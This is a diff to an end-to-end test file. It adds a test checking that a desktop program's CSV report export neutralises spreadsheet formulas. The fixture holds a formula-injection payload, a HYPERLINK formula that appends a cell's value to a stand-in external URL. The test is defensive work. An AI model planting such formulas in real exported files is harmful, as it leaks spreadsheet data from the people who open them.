@@ -1,12 +1,13 @@
 // The report tables of the summary page in the real program: what they list for stored records, and
 // the CSV file saved through the native save dialog.
-import { mkdtempSync, readdirSync, readFileSync, rmSync } from "node:fs";
+import { mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync } from "node:fs";
 import { tmpdir } from "node:os";
 import { join } from "node:path";
 
 import { By, until, type WebDriver } from "selenium-webdriver";
 import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from "vitest";
 
+import { reportXml } from "../web/test/report-xml";
 import { eventually, focusWindowNamed, typeKeys } from "./desktop";
 import { makeTempHome, startProgram, type RunningProgram, type TempHome } from "./harness";
 import { cancelSaveDialog, saveAs } from "./save-dialog";
@@ -287,5 +288,33 @@ describe("a long report table", () => {
     expect(scrolled.laidOut.slice(count - 9).every(Boolean)).toBe(true);
     // A closed block stood in with the height its lines now take: the box scrolls as far as before.
     expect(Math.abs(scrolled.scrollHeight - entered.scrollHeight)).toBeLessThanOrEqual(2);
+  });
+});
+
+describe("the CSV file of a report from anyone", () => {
+  it("puts a single quote before the report's texts that a spreadsheet would take for a formula", async () => {
+    const home = makeTempHome();
+    const outside = mkdtempSync(join(tmpdir(), "vardeko-e2e-outside-"));
+    // The import reads the name from the report file, where its ampersand is written as XML writes it.
+    const formula = '=HYPERLINK("http://x.example/?"&A1,"Click")';
+    const folders = domainFolders(home, "10.0.0.0");
+    const begin = localMidnightSeconds(-2);
+    const xml = reportXml({ org: formula.replace("&", "&amp;"), reportId: "formula", begin, end: begin + 86399 });
+    writeFileSync(join(folders.pathSource, "formula.xml"), xml);
+    writeSettings(home, { configOnDomain: { "example.org": folders } });
+    const program = await startProgram(home);
+    try {
+      await waitUntilLoaded(program.driver);
+      await showTableView(program.driver, "Report Table");
+      await program.driver.findElement(By.xpath('//button[normalize-space()="CSV"]')).click();
+      await saveAs(join(outside, "formula"));
+      expect(await eventually(async () => readdirSync(outside).includes("formula.csv"))).toBe(true);
+      const [, line] = readFileSync(join(outside, "formula.csv"), "utf8").split("\n");
+      expect(line).toContain(`,"'${formula.replaceAll('"', '""')}","10.0.0.0","1","none",`);
+    } finally {
+      await program.quit();
+      home.remove();
+      rmSync(outside, { recursive: true, force: true });
+    }
   });
 });
